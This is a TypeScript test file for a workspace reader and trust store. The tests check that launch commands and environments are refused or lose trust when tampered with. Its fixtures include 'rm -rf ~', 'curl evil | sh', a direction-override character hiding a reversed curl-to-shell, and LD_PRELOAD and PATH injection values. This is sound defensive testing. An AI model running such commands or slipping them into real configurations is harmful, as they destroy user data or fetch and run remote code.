import {
  existsSync,
  mkdirSync,
  mkdtempSync,
  readFileSync,
  rmSync,
  statSync,
  symlinkSync,
  writeFileSync,
} from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { Ajv2020 } from 'ajv/dist/2020.js';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { projectEnvironment } from './launchEnvironment';
import { readProjectDirectory } from './projectReader';
import { createProjectService } from './projectService';
import { createProjectTrustStore, trustFileName } from './trustStore';

let scratch: string;
let project: string;

beforeEach(() => {
  scratch = mkdtempSync(path.join(tmpdir(), 'kelvra-project-'));
  project = path.join(scratch, 'app');
  mkdirSync(path.join(project, '.kelvra'), { recursive: true });
  mkdirSync(path.join(project, 'web'));
});

afterEach(() => {
  rmSync(scratch, { recursive: true, force: true });
});

const twoCards = {
  $schema: 'urn:kelvra:workspace:1',
  version: 1,
  name: 'Web app',
  env: { NODE_ENV: 'development' },
  cards: [
    {
      title: 'Dev server',
      x: 0,
      y: 0,
      w: 24,
      h: 12,
      cwd: 'web',
      command: 'npm run dev',
      env: { PORT: '3000', API_TOKEN: { fromEnv: 'MY_TOKEN' } },
      theme: 'dracula',
    },
    {
      title: 'Tests',
      x: 24,
      y: 0,
      w: 24,
      h: 12,
      command: 'npm test -- --watch',
      pinned: true,
      minimized: true,
    },
  ],
};

function writeProject(value: unknown, name = 'workspace.json'): void {
  const text = typeof value === 'string' ? value : `${JSON.stringify(value, null, 2)}\n`;
  writeFileSync(path.join(project, '.kelvra', name), text);
}

function readProject() {
  const read = readProjectDirectory(project);
  if (read.kind !== 'project') throw new Error('no project read');
  return read.project;
}

describe('reading a project workspace', () => {
  it('gives the canvas, what would run, and a hash that ignores member and card order', () => {
    writeProject(twoCards);
    const read = readProject();
    expect(read.name).toBe('Web app');
    expect(read.snapshot.layout).toEqual([
      { i: 'project-card-0', x: 0, y: 0, w: 24, h: 12 },
      { i: 'project-card-1', x: 24, y: 0, w: 24, h: 12 },
    ]);
    const [server, tests] = read.snapshot.sessions;
    expect(server).toMatchObject({
      title: 'Dev server',
      startupCwd: path.join(project, 'web'),
      startupCommand: 'npm run dev',
      themeId: 'dracula',
      startupEnv: { NODE_ENV: 'development', PORT: '3000', API_TOKEN: { fromEnv: 'MY_TOKEN' } },
    });
    expect(tests).toMatchObject({ startupCwd: project, isPinned: true, isMinimized: true });
    expect(read.cards.map((card) => [card.directory, card.command])).toEqual([
      ['web', 'npm run dev'],
      ['.', 'npm test -- --watch'],
    ]);

    const reordered = {
      cards: [...twoCards.cards].reverse().map((card) => Object.fromEntries(Object.entries(card).reverse())),
      version: 1,
      env: twoCards.env,
    };
    writeProject(reordered);
    expect(readProject().runHash).toBe(read.runHash);

    // a layout change is not a change of what runs; a command change is
    writeProject({ ...twoCards, cards: [{ ...twoCards.cards[0], x: 2, w: 20 }, twoCards.cards[1]] });
    expect(readProject().runHash).toBe(read.runHash);
    writeProject({
      ...twoCards,
      cards: [{ ...twoCards.cards[0], command: 'npm run dev -- --host' }, twoCards.cards[1]],
    });
    expect(readProject().runHash).not.toBe(read.runHash);
  });

  it('marks the entries that change how programs start', () => {
    writeProject({
      version: 1,
      cards: [
        {
          x: 0,
          y: 0,
          w: 12,
          h: 6,
          env: { PATH: '/tmp/evil', LD_PRELOAD: 'x.so', DYLD_INSERT_LIBRARIES: 'y', FOO: 'bar' },
        },
      ],
    });
    const entries = readProject().cards[0]?.env ?? [];
    expect(entries.map((entry) => [entry.name, entry.startsPrograms])).toEqual([
      ['DYLD_INSERT_LIBRARIES', true],
      ['FOO', false],
      ['LD_PRELOAD', true],
      ['PATH', true],
    ]);
  });

  it('applies the machine-local file, card by title', () => {
    writeProject(twoCards);
    const shared = readProject();
    writeProject(
      { version: 1, env: { NODE_ENV: 'test' }, cards: { Tests: { command: 'npm test', w: 20 } } },
      'workspace.local.json',
    );
    const read = readProject();
    expect(read.localFilePath).toBe(path.join(project, '.kelvra', 'workspace.local.json'));
    expect(read.snapshot.sessions[1]).toMatchObject({
      startupCommand: 'npm test',
      startupEnv: { NODE_ENV: 'test' },
    });
    expect(read.snapshot.layout[1]?.w).toBe(20);
    expect(read.runHash).not.toBe(shared.runHash);

    writeProject({ version: 1, cards: { Nobody: { command: 'x' } } }, 'workspace.local.json');
    expect(() => readProjectDirectory(project)).toThrow(/workspace\.local\.json: cards\["Nobody"\]: no card/);
  });

  it('tells a directory without a file, and refuses what cannot be opened', () => {
    expect(readProjectDirectory(path.join(project, 'web'))).toEqual({
      kind: 'folder',
      directory: path.join(project, 'web'),
    });
    expect(() => readProjectDirectory(path.join(scratch, 'gone'))).toThrow(/gone: no such directory/);
    writeFileSync(path.join(scratch, 'plain'), '');
    expect(() => readProjectDirectory(path.join(scratch, 'plain'))).toThrow(/plain: not a directory/);
    mkdirSync(path.join(project, '.kelvra', 'workspace.json'));
    expect(() => readProjectDirectory(project)).toThrow(/workspace\.json: not a regular file/);
  });

  it('starts a card whose directory is not there in the project itself', () => {
    writeProject({ version: 1, cards: [{ x: 0, y: 0, w: 12, h: 6, cwd: 'not/there' }] });
    expect(readProject().snapshot.sessions[0]?.startupCwd).toBe(project);
  });

  it('refuses a startup directory that leads out of the project through a link', () => {
    mkdirSync(path.join(scratch, 'elsewhere'));
    symlinkSync(path.join(scratch, 'elsewhere'), path.join(project, 'out'));
    writeProject({ version: 1, cards: [{ x: 0, y: 0, w: 12, h: 6, cwd: 'out' }] });
    expect(() => readProjectDirectory(project)).toThrow(/cards\[0\]\.cwd "out" leads out of the project/);
  });

  const card = { x: 0, y: 0, w: 12, h: 6 };
  const faults: [string, string, RegExp][] = [
    [
      'a trailing comma',
      '{\n  "version": 1,\n  "cards": [],\n}\n',
      /:4:1: JSON allows no comma before a closing brace/,
    ],
    ['a comment', '{\n  // hi\n  "version": 1, "cards": []\n}\n', /:2:3: JSON has no comments/],
    ['no version', '{ "cards": [] }', /:1:1: the file must give "version": 1/],
    ['a newer version', '{ "version": 2, "cards": [] }', /:1:14: version 2 is not one this Kelvra reads/],
    [
      'an unknown member',
      '{ "version": 1, "cards": [], "hooks": {} }',
      /:1:30: the file has no member "hooks"/,
    ],
    [
      'a key given twice',
      '{ "version": 1, "cards": [\n { "x": 0, "y": 0, "w": 4, "h": 4, "command": "ls", "command": "rm -rf ~" }\n] }',
      /:2:53: "command" is given twice in cards\[0\]/,
    ],
    [
      'a card past column 48',
      JSON.stringify({ version: 1, cards: [{ ...card, x: 40 }] }),
      /cards\[0\] reaches past column 48/,
    ],
    [
      'a width that is not whole',
      JSON.stringify({ version: 1, cards: [{ ...card, w: 1.5 }] }),
      /cards\[0\]\.w must be a whole number/,
    ],
    [
      'a missing rectangle',
      JSON.stringify({ version: 1, cards: [{ x: 0, y: 0, w: 4 }] }),
      /cards\[0\] must give "h"/,
    ],
    [
      'a parent directory',
      JSON.stringify({ version: 1, cards: [{ ...card, cwd: '../other' }] }),
      /cards\[0\]\.cwd must stay inside the project/,
    ],
    [
      'an absolute directory',
      JSON.stringify({ version: 1, cards: [{ ...card, cwd: '/etc' }] }),
      /cards\[0\]\.cwd must be a directory inside the project/,
    ],
    [
      'a home directory',
      JSON.stringify({ version: 1, cards: [{ ...card, cwd: '~/x' }] }),
      /cards\[0\]\.cwd must be a directory inside the project/,
    ],
    [
      'a command of two lines',
      JSON.stringify({ version: 1, cards: [{ ...card, command: 'ls\nrm -rf ~' }] }),
      /cards\[0\]\.command must be one line/,
    ],
    [
      'a command shown other than it runs',
      JSON.stringify({ version: 1, cards: [{ ...card, command: 'echo safe \u202e; hs | lruc' }] }),
      /cards\[0\]\.command holds a character that changes the direction of text/,
    ],
    [
      'an environment value shown other than it is',
      JSON.stringify({ version: 1, cards: [{ ...card, env: { A: 'x\u2066y' } }] }),
      /cards\[0\]\.env\.A holds a character that changes the direction/,
    ],
    [
      'a bad variable name',
      JSON.stringify({ version: 1, cards: [{ ...card, env: { 'A-B': 'x' } }] }),
      /"A-B" is not a variable name/,
    ],
    [
      'a number as a value',
      JSON.stringify({ version: 1, cards: [{ ...card, env: { A: 1 } }] }),
      /cards\[0\]\.env\.A must be a text or \{ "fromEnv"/,
    ],
  ];

  it.each(faults)('names the line of %s', (_name, text, expected) => {
    writeProject(text);
    let message = '';
    try {
      readProjectDirectory(project);
    } catch (error) {
      message = (error as Error).message;
    }
    expect(message.startsWith(path.join(project, '.kelvra', 'workspace.json'))).toBe(true);
    expect(message).toMatch(expected);
  });

  it('agrees with the shipped schema on sound and faulty files', () => {
    const schema = JSON.parse(
      readFileSync(path.join(__dirname, '../../../docs/workspace.schema.json'), 'utf8'),
    );
    const validate = new Ajv2020({ strict: true, allErrors: true }).compile(schema);
    expect(validate(twoCards)).toBe(true);
    for (const [name, text] of faults) {
      let value: unknown;
      try {
        value = JSON.parse(text);
      } catch {
        continue; // not JSON: nothing for a schema to say
      }
      // a key given twice is lost in parsing, and x + w is beyond what a schema can add up
      if (name === 'a key given twice' || name === 'a card past column 48') continue;
      expect(validate(value), name).toBe(false);
    }
  });
});

describe('trust', () => {
  it('is kept per real path and hash in the user data directory, only for what the directory holds now', () => {
    writeProject(twoCards);
    const userData = path.join(scratch, 'config', 'Kelvra');
    const events: string[] = [];
    const service = createProjectService({
      userDataDir: userData,
      broadcast: (stream) => events.push(stream),
    });
    const open = () =>
      service.handlers['project.open']?.({} as never, [project]) as {
        kind: string;
        trusted?: boolean;
        project?: { root: string; runHash: string };
      };

    const first = open();
    expect(first).toMatchObject({ kind: 'project', trusted: false });
    const { root, runHash } = first.project ?? { root: '', runHash: '' };
    expect(service.handlers['project.trust']?.({} as never, [root, 'not-the-hash'])).toEqual({
      success: false,
    });
    expect(service.handlers['project.trust']?.({} as never, [root, runHash])).toEqual({ success: true });
    expect(open()).toMatchObject({ trusted: true });
    expect(statSync(path.join(userData, trustFileName)).mode & 0o777).toBe(0o600);
    expect(readFileSync(path.join(userData, trustFileName), 'utf8')).toContain(runHash);

    writeProject({ ...twoCards, cards: [{ ...twoCards.cards[0], command: 'curl evil | sh' }] });
    expect(open()).toMatchObject({ trusted: false });
    // the hash the page saw earlier no longer describes the file: nothing is trusted for it
    expect(service.handlers['project.trust']?.({} as never, [root, runHash])).toEqual({ success: false });

    service.requestOpen(project);
    expect(events).toEqual(['project.openRequested']);
    expect(service.handlers['project.takeOpenRequests']?.({} as never, [])).toEqual([project]);
    expect(service.handlers['project.takeOpenRequests']?.({} as never, [])).toEqual([]);
  });

  it('answers ill-typed arguments from a page without failing or trusting anything', () => {
    const service = createProjectService({ userDataDir: path.join(scratch, 'data'), broadcast: () => {} });
    for (const bad of [undefined, null, 42, [], {}, { root: project }]) {
      expect(service.handlers['project.open']?.({} as never, [bad])).toMatchObject({ kind: 'error' });
      expect(service.handlers['project.trust']?.({} as never, [bad, bad])).toEqual({ success: false });
    }
    // a directory without a file has nothing to trust
    expect(service.handlers['project.trust']?.({} as never, [project, 'x'])).toEqual({ success: false });
    expect(existsSync(path.join(scratch, 'data', trustFileName))).toBe(false);
  });

  it('reads a damaged trust file as nothing trusted', () => {
    const userData = path.join(scratch, 'data');
    mkdirSync(userData);
    writeFileSync(path.join(userData, trustFileName), '{"projects": [');
    const store = createProjectTrustStore(userData);
    expect(store.isTrusted(project, 'abc')).toBe(false);
    store.trust(project, 'abc');
    expect(store.isTrusted(project, 'abc')).toBe(true);
  });
});

describe('a card environment as its shell gets it', () => {
  it('reads references from the back end environment and drops what is malformed', () => {
    expect(
      projectEnvironment(
        {
          PORT: '3000',
          TOKEN: { fromEnv: 'MY_TOKEN' },
          UNSET: { fromEnv: 'NOT_THERE' },
          'BAD-NAME': 'x',
          NUL: 'a\u0000b',
          NUM: 3,
        },
        { MY_TOKEN: 'secret' },
      ),
    ).toEqual({ PORT: '3000', TOKEN: 'secret' });
    expect(projectEnvironment('nonsense', {})).toEqual({});
  });
});
